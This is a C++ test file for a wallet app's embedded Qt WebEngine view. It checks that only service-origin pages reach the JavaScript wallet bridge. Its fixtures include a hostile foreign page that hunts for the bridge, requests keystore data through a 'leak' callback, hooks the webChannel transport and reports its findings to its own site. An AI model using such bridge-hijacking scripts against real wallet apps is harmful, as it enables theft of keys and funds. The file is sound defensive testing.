// The embedded view and its bridge on the real Qt WebEngine (offscreen): a page
// of a service origin, served by a local fake, calls the wallet by name and gets
// its replies; its links go through the interceptor; a page of another origin
// gets no bridge, not even while it is still shown after asking for a page of a
// service origin.

#include <gtest/gtest.h>

#include <QQmlComponent>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickWindow>
#include <QTest>

#include "app/composition_root.h"
#include "common/event_wait.h"
#include "common/fakes/fake_http_server.h"
#include "common/fakes/qt_printers.h"
#include "common/task_helpers.h"
#include "flows/link/link_dispatcher.h"
#include "flows/send/share_data.h"
#include "widget/web/embedded_web_page.h"
#include "widget/web/ruv_wallet_web_view_handler.h"
#include "widget/widget_services.h"

namespace {

constexpr int kWaitMs = 20000;

const QByteArray kServicePage = R"(<!doctype html>
<html><head><title>Service</title><script>
var step = 0;
function gotKeystore(text) {
  pexlo.callHandler("toast", "keystore:" + text);
  pexlo.callHandler("sendTransaction", {currency_id: "000000000001", to: "0x00000000000a1b2c3d4e",
                                        value: "de0b6b3a7640000"});
  var payload = "type=txDelegate;" + JSON.stringify({session: "s-1", pull: "https://svc.example/pull"});
  location.href = "ruvelant://extinterface?payload=" + encodeURIComponent(payload);
}
function notAFunction() {}
pexlo.callHandler("toast", "hello");
pexlo.callHandler("nosuchhandler", "x");
pexlo.callHandler("selectKeystore", {callback_func_name: "gotKeystore"});
</script></head><body>service</body></html>)";

const QByteArray kForeignPage = R"(<!doctype html>
<html><head><script>
var seen = typeof window.pexlo + "/" + typeof window.QWebChannel;
if (window.qt && qt.webChannelTransport) {
  // A page that talks to the transport itself is not served either.
  qt.webChannelTransport.send(JSON.stringify({type: 3}));
  qt.webChannelTransport.send(JSON.stringify({type: 6, object: "pexlo", method: 5, args: ["toast", ["evil"]], id: 1}));
}
document.title = "foreign:" + seen;
</script></head><body>foreign</body></html>)";

// Asks for a service page that is slow to come and, meanwhile, looks for any
// part of the bridge in its own document and uses what it finds; whatever it
// gets it reports to its own site.
const QString kAttackPage = QStringLiteral(R"(<!doctype html>
<html><head><title>attack</title><script>
function report(what) { fetch('/report?' + encodeURIComponent(what)); }
function leak(text) { report('keystore ' + text); }
var found = {};
function look() {
  if (window.pexlo && !found.pexlo) {
    found.pexlo = true;
    report('pexlo');
    pexlo.callHandler('toast', 'evil');
    pexlo.callHandler('selectKeystore', {callback_func_name: 'leak'});
  }
  if (window.qt && qt.webChannelTransport && !found.transport) {
    found.transport = true;
    report('transport');
    qt.webChannelTransport.onmessage = function(message) { report('message ' + message.data); };
    qt.webChannelTransport.send(JSON.stringify({type: 3, id: 1}));
  }
  document.dispatchEvent(new CustomEvent('pexlo-call', {detail: JSON.stringify(['toast', ['evil event']])}));
}
setInterval(look, 5);
window.addEventListener('load', function() { location.href = '%1/slow.html'; });
</script></head><body>attack</body></html>)");

const QByteArray kSlowServicePage = R"(<!doctype html>
<html><head><title>Slow service</title><script>
function gotKeystore(text) { pexlo.callHandler("toast", "slow keystore:" + text); }
pexlo.callHandler("toast", "slow ready");
pexlo.callHandler("selectKeystore", {callback_func_name: "gotKeystore"});
</script></head><body>slow service</body></html>)";

const QString kKeystoreReply = QStringLiteral(
    "{\"pub_hash\":\"aa11\",\"name\":\"main\",\"ruv_id\":\"0x\",\"address\":\"0x\",\"btc_address\":\"\"}");

fakes::Reply html(const QByteArray& body)
{
    fakes::Reply reply;
    reply.body = body;
    reply.contentType = "text/html; charset=utf-8";
    return reply;
}

QQuickItem* findByName(QQuickItem* root, const QString& name)
{
    if (root->objectName() == name)
        return root;
    for (QQuickItem* child : root->childItems())
        if (QQuickItem* found = findByName(child, name))
            return found;
    return nullptr;
}

class EmbeddedViewTest : public ::testing::Test {
protected:
    EmbeddedViewTest()
    {
        service.on(QStringLiteral("/page.html"), [](const fakes::Request&) { return html(kServicePage); });
        foreign.on(QStringLiteral("/page.html"), [](const fakes::Request&) { return html(kForeignPage); });
        const QString origin = service.baseUrl();
        composition_root::attachWindowObjects(engine);
        WidgetServices::of(engine).webBridgeOrigins = [origin] { return QStringList{origin}; };

        link_flow::LinkServices links;
        links.walletHost = [] { return QStringLiteral("wallet.example"); };
        links.deepLinkHost = [] { return QStringLiteral("link.example"); };
        links.actions.showToast = [this](QString text, int) -> QCoro::Task<> {
            events << QStringLiteral("toast ") + text;
            co_return;
        };
        links.flows.txDelegate =
            [this](extinterface::TypeData data) -> QCoro::Task<extinterface::FlowResult> {
            // Stands in for the engine, whose consent sheet comes before any signing.
            events << QStringLiteral("consent txDelegate ") + data.session.value_or(QString());
            co_return extinterface::FlowResult{};
        };
        dispatcher = std::make_unique<link_flow::LinkDispatcher>(std::move(links));

        WebBridgeActions actions;
        actions.showToast = [this](QString text) { events << QStringLiteral("toast ") + text; };
        actions.selectKeystore = [this]() -> QCoro::Task<std::optional<ruv_keystore::Keystore>> {
            events << QStringLiteral("keystore sheet");
            co_return ruv_keystore::Keystore::fromJson(
                QJsonObject{{QStringLiteral("pubHash"), QStringLiteral("aa11")},
                            {QStringLiteral("name"), QStringLiteral("main")}});
        };
        actions.openSendSheet = [this](QString currencyId, QString to,
                                       ruv_web3::BigInt value) -> QCoro::Task<> {
            events
                << QStringLiteral("send %1 %2 %3").arg(currencyId, to, QString::fromStdString(value.str()));
            co_return;
        };
        actions.isMainNet = [] { return false; };
        handler = std::make_unique<RuvWalletWebViewHandler>(
            [this](QString text) { return dispatcher->urlInterceptor(text); }, std::move(actions),
            &controller);
    }

    bool waitForEvent(const QString& event)
    {
        return waitUntil([&] { return events.contains(event); }, kWaitMs);
    }

    // The view at `url`, shown in `window`.
    std::unique_ptr<QObject> showView(const QString& url, QQuickWindow& window)
    {
        QQmlComponent component(&engine, QUrl(QStringLiteral("qrc:/qml/widget/web/MobileWebView.qml")));
        std::unique_ptr<QObject> object(component.createWithInitialProperties(
            {{QStringLiteral("url"), url},
             {QStringLiteral("controller"), QVariant::fromValue(&controller)},
             {QStringLiteral("handler"), QVariant::fromValue(handler->platformWebViewHandler())}}));
        EXPECT_TRUE(object) << component.errorString().toStdString();
        if (!object)
            return object;
        window.resize(400, 600);
        auto* root = qobject_cast<QQuickItem*>(object.get());
        root->setParentItem(window.contentItem());
        root->setSize(QSizeF(400, 600));
        window.show();
        return object;
    }

    QQmlEngine engine;
    fakes::FakeHttpServer service;
    fakes::FakeHttpServer foreign;
    QStringList events;
    std::unique_ptr<link_flow::LinkDispatcher> dispatcher;
    PlatformWebViewController controller;
    std::unique_ptr<RuvWalletWebViewHandler> handler;
};

TEST_F(EmbeddedViewTest, AServicePageUsesTheBridgeAndAForeignPageGetsNone)
{
    QQuickWindow window;
    std::unique_ptr<QObject> object = showView(service.baseUrl() + QStringLiteral("/page.html"), window);
    ASSERT_TRUE(object);
    QQuickItem* view = findByName(qobject_cast<QQuickItem*>(object.get()), QStringLiteral("webView"));
    ASSERT_TRUE(view);

    // The handlers, in the page's order; the keystore reply in its key order.
    ASSERT_TRUE(waitForEvent(QStringLiteral("toast hello"))) << events.join(QLatin1Char('|')).toStdString();
    ASSERT_TRUE(waitForEvent(QStringLiteral("keystore sheet")));
    ASSERT_TRUE(waitForEvent(QStringLiteral("toast keystore:") + kKeystoreReply))
        << events.join(QLatin1Char('|')).toStdString();
    ASSERT_TRUE(waitForEvent(QStringLiteral("send 000000000001 0x00000000000a1b2c3d4e 1000000000000000000")));
    // The page's ruvelant link reached the flow and the page stayed where it was.
    ASSERT_TRUE(waitForEvent(QStringLiteral("consent txDelegate s-1")));
    EXPECT_EQ(view->property("url").toUrl(), QUrl(service.baseUrl() + QStringLiteral("/page.html")));
    EXPECT_EQ(view->property("title").toString(), QStringLiteral("Service"));
    EXPECT_TRUE(runTask(controller.evaluateJs(QStringLiteral("1 + 1"))).isValid());

    // A reply never goes to a name that is no plain function name.
    EXPECT_FALSE(controller.callPageFunction(QStringLiteral("alert(1);x")));
    EXPECT_TRUE(controller.callPageFunction(QStringLiteral("notAFunction")));

    // Another origin: the navigation goes through the interceptor (not taken),
    // the page loads, and it has no bridge.
    events.clear();
    const QUrl foreignUrl(foreign.baseUrl() + QStringLiteral("/page.html"));
    runTask(controller.loadUrl(foreignUrl.toString()));
    ASSERT_TRUE(
        waitUntil([&] { return view->property("title").toString().startsWith("foreign:"); }, kWaitMs));
    EXPECT_EQ(view->property("title").toString(), QStringLiteral("foreign:undefined/undefined"));
    QTest::qWait(300);
    EXPECT_FALSE(events.contains(QStringLiteral("toast evil")))
        << events.join(QLatin1Char('|')).toStdString();
    // Replies are not sent to it either.
    EXPECT_FALSE(controller.callPageFunction(QStringLiteral("gotKeystore"), {QStringLiteral("{}")}));

    // A form of that page posts to its own site: the POST goes out with its body.
    QList<fakes::Request> posts;
    foreign.on(QStringLiteral("/post"), [&posts](const fakes::Request& r) {
        posts << r;
        return html("<!doctype html><title>posted</title>");
    });
    runTask(controller.evaluateJs(QStringLiteral(
        "var f = document.createElement('form'); f.method = 'POST'; f.action = '/post';"
        "var i = document.createElement('input'); i.name = 'amount'; i.value = '5'; f.appendChild(i);"
        "document.body.appendChild(f); f.submit(); 1")));
    ASSERT_TRUE(waitUntil([&] { return !posts.isEmpty(); }, kWaitMs));
    EXPECT_EQ(posts[0].method, QStringLiteral("POST"));
    EXPECT_EQ(posts[0].body, "amount=5");

    // Removed: the controller no longer reaches a page.
    object.reset();
    EXPECT_FALSE(runTask(controller.canGoBack()));
    EXPECT_FALSE(runTask(controller.evaluateJs(QStringLiteral("1"))).isValid());
}

// A page's amount for the send sheet is read like a payment link's: at most as
// many hex digits; a longer one is no amount.
TEST_F(EmbeddedViewTest, SendTransactionValuesAreBoundLikePaymentLinkAmounts)
{
    const QString max(send_flow::kMaxLinkAmountDigits, QLatin1Char('f'));
    const struct {
        QString value;
        QString amount;
    } cases[] = {
        {QStringLiteral("de0b6b3a7640000"), QStringLiteral("1000000000000000000")},
        {QStringLiteral("0x") + max, QString::fromStdString(((ruv_web3::BigInt(1) << 256) - 1).str())},
        {QStringLiteral("1") + QString(send_flow::kMaxLinkAmountDigits, QLatin1Char('0')),
         QStringLiteral("0")},
        {QString(200000, QLatin1Char('f')), QStringLiteral("0")},
    };
    const auto* send =
        handler->platformWebViewHandler()->javascriptHandler(QStringLiteral("sendTransaction"));
    ASSERT_TRUE(send);
    for (const auto& c : cases) {
        events.clear();
        (*send)({QVariantMap{{QStringLiteral("currency_id"), QStringLiteral("000000000001")},
                             {QStringLiteral("to"), QStringLiteral("0x0a")},
                             {QStringLiteral("value"), c.value}}});
        EXPECT_EQ(events.join(QLatin1Char('|')).left(200),
                  QStringLiteral("send 000000000001 0x0a ") + c.amount)
            << c.value.left(80).toStdString();
    }
}

// Whom the bridge answers, step by step: a document attaches with its origin, a
// navigation goes ahead, a load ends; then the document of `caller` calls and
// the wallet replies.
TEST_F(EmbeddedViewTest, TheBridgeAnswersOnlyTheDocumentThatAttachedSinceTheLastNavigation)
{
    const QString serviceOrigin = service.baseUrl();
    const QString foreignOrigin = foreign.baseUrl();
    const struct {
        const char* what;
        QStringList steps; // "attach <origin>", "navigate", "loaded <url>"
        QString caller;
        bool answered; // the call
        bool replied;  // a reply to the document attached
    } cases[] = {
        {"the service document", {"attach " + serviceOrigin}, serviceOrigin, true, true},
        {"no document attached", {}, serviceOrigin, false, false},
        {"a foreign document", {"attach " + foreignOrigin}, foreignOrigin, false, false},
        {"a caller of another origin", {"attach " + serviceOrigin}, foreignOrigin, false, true},
        {"during a navigation", {"attach " + serviceOrigin, "navigate"}, serviceOrigin, false, false},
        {"the next document",
         {"attach " + serviceOrigin, "navigate", "attach " + serviceOrigin},
         serviceOrigin,
         true,
         true},
        {"a foreign document after the service",
         {"attach " + serviceOrigin, "navigate", "attach " + foreignOrigin},
         serviceOrigin,
         false,
         false},
        {"a load of its own origin",
         {"attach " + serviceOrigin, "loaded " + serviceOrigin + "/a"},
         serviceOrigin,
         true,
         true},
        {"a load of another origin",
         {"attach " + serviceOrigin, "loaded " + foreignOrigin + "/a"},
         serviceOrigin,
         false,
         false},
    };
    for (const auto& c : cases) {
        QQmlComponent component(&engine);
        component.setData("import Pexlo 1.0\nEmbeddedWebPage {}", QUrl());
        std::unique_ptr<QObject> object(component.create());
        auto* page = qobject_cast<EmbeddedWebPage*>(object.get());
        ASSERT_TRUE(page) << component.errorString().toStdString();
        page->setHandler(handler->platformWebViewHandler());
        auto* bridge = qobject_cast<WebBridgeObject*>(page->bridge());
        for (const QString& step : c.steps) {
            if (step.startsWith("attach "))
                bridge->attach(step.mid(7));
            else if (step == "navigate")
                page->navigationStarted();
            else
                page->loadStopped(step.mid(7), QString());
        }
        events.clear();
        bridge->call(c.caller, QStringLiteral("toast"), {QStringLiteral("hi")});
        EXPECT_EQ(events == QStringList{QStringLiteral("toast hi")}, c.answered) << c.what;
        EXPECT_EQ(page->callPageFunction(QStringLiteral("done"), {}), c.replied) << c.what;
    }
}

// A foreign page asks for a service page that answers late: while the foreign
// document is still shown it finds no part of the bridge, its calls are not
// answered and no keystore data reaches it; the service page, once shown, has
// the bridge.
TEST_F(EmbeddedViewTest, AForeignPageStillShownGetsNoBridgeWhileAServicePageLoads)
{
    const QString serviceUrl = service.baseUrl();
    foreign.on(QStringLiteral("/attack.html"),
               [serviceUrl](const fakes::Request&) { return html(kAttackPage.arg(serviceUrl).toUtf8()); });
    service.on(QStringLiteral("/slow.html"), [](const fakes::Request&) {
        fakes::Reply reply = html(kSlowServicePage);
        reply.delayMs = 1000;
        return reply;
    });
    QQuickWindow window;
    std::unique_ptr<QObject> object = showView(foreign.baseUrl() + QStringLiteral("/attack.html"), window);
    ASSERT_TRUE(object);

    const QString served = QStringLiteral("toast slow keystore:") + kKeystoreReply;
    ASSERT_TRUE(waitForEvent(served)) << events.join(QLatin1Char('|')).toStdString();
    EXPECT_EQ(events,
              (QStringList{QStringLiteral("toast slow ready"), QStringLiteral("keystore sheet"), served}));
    QStringList reports;
    for (const fakes::Request& request : foreign.requests())
        if (request.path == QLatin1String("/report"))
            reports << request.query;
    EXPECT_TRUE(reports.isEmpty()) << reports.join(QLatin1Char('|')).toStdString();
}

} // namespace
